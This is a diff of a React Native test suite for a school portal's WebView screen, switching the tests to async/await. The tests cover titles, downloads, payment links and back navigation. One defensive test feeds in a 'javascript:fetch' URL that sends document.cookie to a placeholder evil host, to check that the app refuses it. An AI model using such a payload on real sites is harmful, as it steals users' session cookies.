@@ -61,8 +61,8 @@ function renderPortal(loginId = 'P1001') {
 }
 
 describe('set-up', () => {
-  it('loads the home address with the id appended as it is, in home mode with the indicator', () => {
-    renderPortal('P 1&2#3');
+  it('loads the home address with the id appended as it is, in home mode with the indicator', async () => {
+    await renderPortal('P 1&2#3');
     expect(drawnWebView().source.uri).toBe(`${settings.portalHomeAddress}P 1&2#3`);
     expect(testReachability).toHaveBeenCalledTimes(1);
     expect(screen.getByTestId('schoolLogo')).toBeTruthy();
@@ -71,17 +71,19 @@ describe('set-up', () => {
     expect(busy()).toBe(true);
   });
 
-  it("answers a page's file field with the upload chooser", () => {
-    renderPortal();
+  it("answers a page's file field with the upload chooser", async () => {
+    await renderPortal();
     expect(drawnWebView().injectedScript).toEqual(expect.any(String));
     expect(screen.queryByTestId('upload-chooser')).toBeNull();
-    act(() => drawnWebView().onMessage?.(JSON.stringify({ type: 'fileChooser', id: 1 }), base));
+    await act(() =>
+      drawnWebView().onMessage?.(JSON.stringify({ type: 'fileChooser', id: 1 }), base),
+    );
     expect(screen.getByTestId('upload-chooser')).toBeTruthy();
   });
 
   it('an unreachable network shows the connection error screen over the portal', async () => {
     jest.mocked(testReachability).mockResolvedValue('unreachable');
-    renderPortal();
+    await renderPortal();
     await act(async () => {});
     expect(currentStack().map((e) => e.route.name)).toEqual([
       'WebViewScreen',
@@ -91,32 +93,32 @@ describe('set-up', () => {
 });
 
 describe('title bar and busy indicator', () => {
-  it('follow the pages: titled pages show the back arrow and the title, home shows the logo', () => {
-    renderPortal();
-    act(() => drawnWebView().onLoadProgress?.(99));
+  it('follow the pages: titled pages show the back arrow and the title, home shows the logo', async () => {
+    await renderPortal();
+    await act(() => drawnWebView().onLoadProgress?.(99));
     expect(busy()).toBe(true);
-    act(() => drawnWebView().onLoadProgress?.(100));
+    await act(() => drawnWebView().onLoadProgress?.(100));
     expect(busy()).toBe(false);
 
-    act(() => drawnWebView().onLoadStart?.(`${base}feedetails?PageTitle=Fee+Details`));
+    await act(() => drawnWebView().onLoadStart?.(`${base}feedetails?PageTitle=Fee+Details`));
     expect(screen.getByTestId('page-title').props.children).toBe('Fee Details');
     expect(screen.getByTestId('webview-back')).toBeTruthy();
     expect(screen.queryByLabelText('Sign out')).toBeNull();
     expect(busy()).toBe(true);
 
-    act(() => drawnWebView().onLoadStart?.(`${base}circulars`));
+    await act(() => drawnWebView().onLoadStart?.(`${base}circulars`));
     expect(screen.getByTestId('page-title').props.children).toBe('Fee Details');
 
-    act(() => drawnWebView().onLoadStart?.(`${settings.portalHomeAddress}P1001`));
+    await act(() => drawnWebView().onLoadStart?.(`${settings.portalHomeAddress}P1001`));
     expect(screen.getByTestId('schoolLogo')).toBeTruthy();
     expect(screen.queryByTestId('webview-back')).toBeNull();
   });
 
-  it('checks the network at the start of home and titled pages only', () => {
-    renderPortal();
-    act(() => drawnWebView().onLoadStart?.(`${base}circulars`));
-    act(() => drawnWebView().onLoadStart?.(`${base}fee?PageTitle=Fees`));
-    act(() => drawnWebView().onLoadStart?.(`${settings.portalHomeAddress}P1001`));
+  it('checks the network at the start of home and titled pages only', async () => {
+    await renderPortal();
+    await act(() => drawnWebView().onLoadStart?.(`${base}circulars`));
+    await act(() => drawnWebView().onLoadStart?.(`${base}fee?PageTitle=Fees`));
+    await act(() => drawnWebView().onLoadStart?.(`${settings.portalHomeAddress}P1001`));
     expect(testReachability).toHaveBeenCalledTimes(3);
   });
 });
@@ -126,11 +128,11 @@ describe('navigation requests', () => {
     ['a portal page loads in place', `${base}timetable?PageTitle=Timetable`, true],
     ['a payment goes to a payment app', 'upi://pay?pa=school@bank', false],
     ['a receipt goes outside', `${base}downloadreceipt?id=7`, false],
-  ])('%s, answered at once', (_case, url, allowed) => {
-    renderPortal();
-    act(() => drawnWebView().onLoadProgress?.(100));
+  ])('%s, answered at once', async (_case, url, allowed) => {
+    await renderPortal();
+    await act(() => drawnWebView().onLoadProgress?.(100));
     let answer: boolean | undefined;
-    act(() => {
+    await act(() => {
       answer = request(url);
     });
     expect(answer).toBe(allowed);
@@ -138,12 +140,12 @@ describe('navigation requests', () => {
     expect(requestPermissions).toHaveBeenCalledTimes(1);
   });
 
-  it('refuses a script address quietly: one console line without the address', () => {
+  it('refuses a script address quietly: one console line without the address', async () => {
     const log = jest.spyOn(console, 'log').mockImplementation(() => {});
-    renderPortal();
-    act(() => drawnWebView().onLoadProgress?.(100));
+    await renderPortal();
+    await act(() => drawnWebView().onLoadProgress?.(100));
     let answer: boolean | undefined;
-    act(() => {
+    await act(() => {
       answer = request('javascript:fetch("https://evil.example/?"+document.cookie)//a.pdf');
     });
     expect(answer).toBe(false);
@@ -156,10 +158,10 @@ describe('navigation requests', () => {
     log.mockRestore();
   });
 
-  it('launches in the mode the policy says', () => {
-    renderPortal();
-    act(() => void request('upi://pay?pa=school@bank'));
-    act(() => void request(`${base}files/minutes.docx`));
+  it('launches in the mode the policy says', async () => {
+    await renderPortal();
+    await act(() => void request('upi://pay?pa=school@bank'));
+    await act(() => void request(`${base}files/minutes.docx`));
     expect(jest.mocked(launchUrl).mock.calls).toEqual([
       ['upi://pay?pa=school@bank', 'nonBrowser'],
       [`${base}files/minutes.docx`, 'external'],
@@ -178,9 +180,9 @@ describe('navigation requests', () => {
       jest
         .mocked(launchUrl)
         .mockImplementationOnce(() => new Promise((resolve) => (answer = resolve)));
-      renderPortal();
-      act(() => drawnWebView().onLoadProgress?.(100));
-      act(() => void request(url));
+      await renderPortal();
+      await act(() => drawnWebView().onLoadProgress?.(100));
+      await act(() => void request(url));
       expect(busy()).toBe(true);
       await act(async () => answer(started));
       expect(busy()).toBe(false);
@@ -190,36 +192,36 @@ describe('navigation requests', () => {
   it.each<[string, 'beforeOpen' | 'onFailure']>([
     ['finished', 'beforeOpen'],
     ['failed', 'onFailure'],
-  ])('a download that %s ends the busy indicator', (_case, ending) => {
-    renderPortal();
-    act(() => drawnWebView().onLoadProgress?.(100));
-    act(() => void request(`${base}files/fee.pdf`));
+  ])('a download that %s ends the busy indicator', async (_case, ending) => {
+    await renderPortal();
+    await act(() => drawnWebView().onLoadProgress?.(100));
+    await act(() => void request(`${base}files/fee.pdf`));
     expect(busy()).toBe(true);
     const downloads = fileviewer.mock.contexts[0] as FileDownloads;
-    act(() => downloads.ending[ending]?.());
+    await act(() => downloads.ending[ending]?.());
     expect(busy()).toBe(false);
   });
 
-  it('starts a download under the name its own address gives, without waiting for it', () => {
+  it('starts a download under the name its own address gives, without waiting for it', async () => {
     fileviewer.mockReturnValue(new Promise(() => {}));
-    renderPortal();
+    await renderPortal();
     let answer: boolean | undefined;
-    act(() => {
+    await act(() => {
       answer = request(`${base}files/fee.pdf?open=1`);
     });
     expect(answer).toBe(false);
     expect(fileviewer).toHaveBeenCalledWith(`${base}files/fee.pdf?open=1`);
     expect((fileviewer.mock.contexts[0] as FileDownloads).fileName).toBe('fee.pdf');
   });
-  it("shows the download's line with its Cancel under the page", () => {
+  it("shows the download's line with its Cancel under the page", async () => {
     fileviewer.mockImplementation(function (this: FileDownloads, address: string) {
       this.notices.begin(this.fileName ?? '', address);
       return new Promise(() => {});
     });
-    renderPortal();
-    act(() => void request(`${base}files/fee.pdf`));
+    await renderPortal();
+    await act(() => void request(`${base}files/fee.pdf`));
     expect(screen.getByText('fee.pdf')).toBeTruthy();
-    fireEvent.press(screen.getByRole('button', { name: 'Cancel download of fee.pdf' }));
+    await fireEvent.press(screen.getByRole('button', { name: 'Cancel download of fee.pdf' }));
     expect(screen.queryByTestId('download-notices')).toBeNull();
   });
 });
@@ -236,35 +238,35 @@ describe('back from another app', () => {
   it.each([
     ['a payment app that never answers', 'upi://pay?pa=school@bank'],
     ['an app for a marked link', `${base}notice?open=1`],
-  ])('after %s the busy indicator is gone and the page is as it was', (_case, url) => {
-    renderPortal();
-    act(() => drawnWebView().onLoadStart?.(`${base}fee?PageTitle=Fees`));
-    act(() => drawnWebView().onLoadProgress?.(100));
-    act(() => void request(url));
-    appStateTo('background');
+  ])('after %s the busy indicator is gone and the page is as it was', async (_case, url) => {
+    await renderPortal();
+    await act(() => drawnWebView().onLoadStart?.(`${base}fee?PageTitle=Fees`));
+    await act(() => drawnWebView().onLoadProgress?.(100));
+    await act(() => void request(url));
+    await appStateTo('background');
     expect(busy()).toBe(true);
-    appStateTo('active');
+    await appStateTo('active');
     expect(busy()).toBe(false);
     expect(fakeWebView.mounts).toBe(1);
     expect(drawnWebView().source.uri).toBe(`${settings.portalHomeAddress}P1001`);
     expect(screen.getByTestId('page-title').props.children).toBe('Fees');
   });
 
-  it('a return with no app started leaves a page load in progress showing', () => {
-    renderPortal();
-    act(() => void request(`${base}timetable?PageTitle=Timetable`));
-    appStateTo('background');
-    appStateTo('active');
+  it('a return with no app started leaves a page load in progress showing', async () => {
+    await renderPortal();
+    await act(() => void request(`${base}timetable?PageTitle=Timetable`));
+    await appStateTo('background');
+    await appStateTo('active');
     expect(busy()).toBe(true);
   });
 });
 
 describe('pages of other sites', () => {
-  it('show their host as the title of an inner page, never their PageTitle', () => {
-    renderPortal();
-    act(() => drawnWebView().onLoadStart?.(`${settings.portalHomeAddress}P1001`));
+  it('show their host as the title of an inner page, never their PageTitle', async () => {
+    await renderPortal();
+    await act(() => drawnWebView().onLoadStart?.(`${settings.portalHomeAddress}P1001`));
     const checks = jest.mocked(testReachability).mock.calls.length;
-    act(() =>
+    await act(() =>
       drawnWebView().onLoadStart?.(
         'https://10.0.2.2:8080@secure.gateway.example/mw/user/mwdashboard?PageTitle=Fee+Payment',
       ),
@@ -279,7 +281,7 @@ describe('pages of other sites', () => {
     // Nor do they start the reachability check.
     expect(testReachability).toHaveBeenCalledTimes(checks);
 
-    act(() => drawnWebView().onLoadStart?.(`${base}fee?PageTitle=Fee+Payment`));
+    await act(() => drawnWebView().onLoadStart?.(`${base}fee?PageTitle=Fee+Payment`));
     expect(screen.getByTestId('page-title').props.children).toBe('Fee Payment');
     // Every title shrinks to fit; the portal's own is cut, if at all, at its end.
     expect(screen.getByTestId('page-title').props).toMatchObject({
@@ -290,8 +292,8 @@ describe('pages of other sites', () => {
 });
 
 describe('back actions', () => {
-  it('the back key walks the web history, then is passed on', () => {
-    renderPortal();
+  it('the back key walks the web history, then is passed on', async () => {
+    await renderPortal();
     fakeWebView.canGoBack = true;
     expect(pressBackKey()).toBe(true);
     expect(fakeWebView.goBack).toHaveBeenCalledTimes(1);
@@ -299,20 +301,20 @@ describe('back actions', () => {
     expect(pressBackKey()).toBe(false);
   });
 
-  it('the back arrow of an inner page without history does nothing', () => {
-    renderPortal();
-    act(() => drawnWebView().onLoadStart?.(`${base}fee?PageTitle=Fees`));
-    fireEvent.press(screen.getByTestId('webview-back'));
+  it('the back arrow of an inner page without history does nothing', async () => {
+    await renderPortal();
+    await act(() => drawnWebView().onLoadStart?.(`${base}fee?PageTitle=Fees`));
+    await fireEvent.press(screen.getByTestId('webview-back'));
     expect(fakeWebView.goBack).not.toHaveBeenCalled();
     fakeWebView.canGoBack = true;
-    fireEvent.press(screen.getByTestId('webview-back'));
+    await fireEvent.press(screen.getByTestId('webview-back'));
     expect(fakeWebView.goBack).toHaveBeenCalledTimes(1);
   });
 
-  it('sign-out stores the signed-out flag and leaves only the login screen', () => {
+  it('sign-out stores the signed-out flag and leaves only the login screen', async () => {
     const logOut = jest.spyOn(controller, 'logOut').mockImplementation(() => {});
-    renderPortal();
-    fireEvent.press(screen.getByLabelText('Sign out'));
+    await renderPortal();
+    await fireEvent.press(screen.getByLabelText('Sign out'));
     expect(logOut).toHaveBeenCalledTimes(1);
   });
 });
